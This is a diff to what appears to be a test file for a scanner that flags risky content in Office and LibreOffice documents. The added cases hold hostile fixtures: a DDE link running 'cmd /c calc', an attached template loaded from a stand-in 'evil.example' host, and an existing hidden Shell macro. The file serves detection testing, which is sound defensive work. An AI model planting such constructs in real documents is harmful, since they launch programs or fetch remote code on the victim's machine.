@@ -13,6 +13,11 @@ const LIST = {
   'content.xml':
     '<script:event-listener script:event-name="form:performaction" xlink:href="vnd.sun.star.script:Standard.Module1.Save?language=Basic"/>',
 };
+const LETTER = {
+  'word/document.xml': '<w:t>8</w:t>',
+  'word/_rels/settings.xml.rels':
+    '<Relationship Type="a/attachedTemplate" Target="https://firm.example/letter.dotx"/>',
+};
 const hidden = Buffer.from('\ufeff<xdr:sp macro="[0]!Shell"/>', 'utf16le');
 
 test.each<
@@ -43,7 +48,38 @@ test.each<
     { 'xl/worksheets/sheet2.xml': '<xm:macrosheet><f>EXEC("a")</f></xm:macrosheet>' },
     /other/,
   ],
+  [
+    'with a link that starts a program',
+    'a.xlsm',
+    BOOK,
+    {
+      'xl/_rels/workbook.xml.rels': '<Relationship Type="a/externalLink" Target="links/one.xml"/>',
+      'xl/links/one.xml': '<ddeLink ddeService="cmd" ddeTopic="/c calc"/>',
+    },
+    /other/,
+  ],
   ['with a call that nobody sees', 'a.xlsm', BOOK, { 'xl/drawings/drawing1.xml': hidden }, /damaged/],
+  [
+    'with what SharePoint keeps in it',
+    'a.xlsm',
+    BOOK,
+    { 'customXml/item1.xml': '<?mso-contentType?><a/>' },
+    /^$/,
+  ],
+  [
+    'that keeps its template from the internet',
+    'a.docx',
+    LETTER,
+    { 'word/document.xml': '<w:t>9</w:t>' },
+    /^$/,
+  ],
+  [
+    'that has another template now',
+    'a.docx',
+    LETTER,
+    { 'word/_rels/settings.xml.rels': LETTER['word/_rels/settings.xml.rels'].replace('firm', 'evil') },
+    undefined,
+  ],
   ['of LibreOffice with another row', 'a.ods', LIST, { 'meta.xml': '<office:meta/>' }, /^$/],
   [
     'of LibreOffice with a button that now runs by itself',
